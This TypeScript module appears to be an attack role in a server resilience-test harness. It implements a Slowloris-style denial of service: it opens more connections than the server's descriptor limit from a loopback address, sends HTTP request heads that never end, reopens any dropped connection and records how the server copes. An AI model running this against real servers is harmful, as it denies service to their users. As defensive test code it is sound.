import { connect, type Socket } from "node:net";
import type { AttackRole } from "./attackRole.mts";
import { cutEvery } from "./openConnections.mts";
import { attackerAddress } from "./loopbackAddresses.mts";

// More than the server's descriptors, so that none is left for anyone else.
const beyondTheLimit = 512;
const opensPerPace = 40;
const paceMs = 10;
// A connection closed sooner was refused as it came rather than dropped after it was held.
const heldMs = 1000;

// Connections from one address, each with an HTTP request whose head never ends, held open; every
// one the server closes is opened again. What the server answers is read and thrown away.
export const halfSentRequests: AttackRole = async ({ origin, settings }) => {
  const { hostname, port } = new URL(origin);
  const head = `GET /v1/rooms/me HTTP/1.1\r\nHost: ${hostname}:${port}\r\n`;
  const target = settings.descriptorLimit + beyondTheLimit;
  const open = new Set<Socket>();
  let connecting = 0;
  let peakOpen = 0;
  let closedByServer = 0;
  let closedAtOnce = 0;
  let failedToConnect = 0;
  let stopped = false;
  let opening: NodeJS.Timeout | undefined;

  function openOne(): void {
    connecting += 1;
    let connected = false;
    let connectedAt = 0;
    const socket = connect({ host: hostname, port: Number(port), localAddress: attackerAddress(0) });
    socket.on("error", () => undefined);
    socket.on("data", () => undefined);
    socket.once("connect", () => {
      connecting -= 1;
      connected = true;
      connectedAt = performance.now();
      open.add(socket);
      peakOpen = Math.max(peakOpen, open.size);
      socket.write(head);
    });
    socket.once("close", () => {
      if (!connected) {
        connecting -= 1;
        failedToConnect += 1;
        return;
      }
      open.delete(socket);
      if (stopped) return;
      closedByServer += 1;
      if (performance.now() - connectedAt < heldMs) closedAtOnce += 1;
    });
  }

  return {
    prepared: [],
    start() {
      opening = setInterval(() => {
        for (let count = 0; count < opensPerPace && open.size + connecting < target; count += 1) openOne();
      }, paceMs);
    },
    async stop() {
      stopped = true;
      clearInterval(opening);
      const heldAtEnd = cutEvery(open);
      return { target, peakOpen, heldAtEnd, failedToConnect, closedAtOnce, closedByServer };
    },
  };
};
